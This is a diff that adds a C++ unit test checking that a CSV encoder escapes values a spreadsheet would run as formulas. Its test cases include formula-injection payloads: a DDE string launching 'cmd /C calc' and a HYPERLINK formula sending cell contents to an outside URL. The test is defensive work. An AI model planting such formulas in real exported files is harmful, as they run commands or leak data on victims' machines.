@@ -54,6 +54,39 @@ TEST(SheetCsv, QuotesOnlyValuesThatWouldSplit)
     }
 }
 
+// A spreadsheet program opening the file runs a value that begins with one of
+// = + - @ (and TAB or CR before them); after a "'" it is text. Numbers stay
+// numbers, and a value that already begins with quotes before such a
+// character gets one more, as the import takes one away.
+TEST(SheetCsv, AValueASpreadsheetWouldRunIsWrittenAfterAQuote)
+{
+    struct Case {
+        const char* value;
+        QByteArray written;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"=HYPERLINK(\"http://x/?q=\"&A1;\"点我\")",
+         "\"'=HYPERLINK(\"\"http://x/?q=\"\"&A1;\"\"\xB5\xE3\xCE\xD2\"\")\""},
+        {"+1+1", "'+1+1"},
+        {"-1+cmd|' /C calc'!A0", "'-1+cmd|' /C calc'!A0"},
+        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
+        {"\t=1+1", "'\t=1+1"},
+        {"\r=1+1", "\"'\r=1+1\""},
+        {"-", "'-"},
+        {"-2024-03-05", "'-2024-03-05"},
+        {"'=1+1", "''=1+1"},
+        {"''-x", "'''-x"},
+        {"-5", "-5"},
+        {"+3.2", "+3.2"},
+        {"-.5", "-.5"},
+        {"-1.5E3", "-1.5E3"},
+        {"'x", "'x"},
+        {"a=b", "a=b"},
+        {" =1+1", " =1+1"},
+    };
+    for (const Case& c : cases) EXPECT_EQ(sheet::encode_csv(table(1, {c.value})), c.written + "\r\n\r\n") << c.value;
+}
+
 TEST(SheetCsv, OneColumnHasNoSeparatorAndEndsWithAnEmptyLine)
 {
     EXPECT_EQ(sheet::encode_csv(table(1, {"序号", "1", "2"})), QByteArray::fromHex("d0f2bac5") + "\r\n1\r\n2\r\n\r\n");
